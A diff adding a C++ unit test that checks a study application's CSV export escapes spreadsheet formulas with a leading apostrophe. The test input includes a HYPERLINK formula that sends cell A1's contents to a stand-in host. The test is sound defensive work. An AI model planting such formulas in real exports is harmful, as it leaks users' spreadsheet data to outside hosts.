@@ -334,3 +334,32 @@ TEST_F(StudyWindowTest, ExportWritesTheRowsShownInTheChosenFormat)
     ASSERT_EQ(record.errors.size(), 1u);
     EXPECT_TRUE(record.errors[0].startsWith(QStringLiteral("Cannot write /nonexistent/shown.csv")));
 }
+
+TEST_F(StudyWindowTest, ExportedCsvShowsAFormulaInAVerseAsText)
+{
+    // A spreadsheet opening the export would run the verse as a link and
+    // show the word as 1; the apostrophe keeps both texts. Numbers stay numbers.
+    const std::string link = "=HYPERLINK(\"http://example.org/?x=\"&A1,\"click\")";
+    start("1:1 " + link + "\r\n1:2 -2+3\r\n");
+    StudyWindow& study = open(form->VerseTable1);
+    const StudyWidgets parts(study);
+    activate(study);
+    const auto exported = [&](StudyWindow::Tab tab) {
+        study.showTab(tab);
+        exportTo = nuvrek::ui::ExportTarget{QDir::current().filePath(QStringLiteral("shown.csv")),
+                                            nuvrek::tables::TableFormat::csv};
+        parts.exportButton->click();
+        return readFileBytes(exportTo->path.toStdString());
+    };
+    const auto figures = [](std::string_view text) {
+        const nuvrek::TextFigures f = nuvrek::textFigures(text);
+        return std::to_string(f.letters) + "," + std::to_string(f.counted) + "," + std::to_string(f.value);
+    };
+    const std::string quotedLink = "\"'=HYPERLINK(\"\"http://example.org/?x=\"\"&A1,\"\"click\"\")\"";
+    EXPECT_EQ(exported(StudyWindow::Tab::verses),
+              "\xEF\xBB\xBFline,reference,words,letters,counted,value,text\r\n1,1:1,1," + figures(link) + ","
+                  + quotedLink + "\r\n2,1:2,1," + figures("-2+3") + ",'-2+3\r\n");
+    EXPECT_EQ(exported(StudyWindow::Tab::words), "\xEF\xBB\xBFword,count,verses,letters,counted,value\r\n" + quotedLink
+                                                     + ",1,1," + figures(link) + "\r\n'-2+3,1,1," + figures("-2+3")
+                                                     + "\r\n");
+}
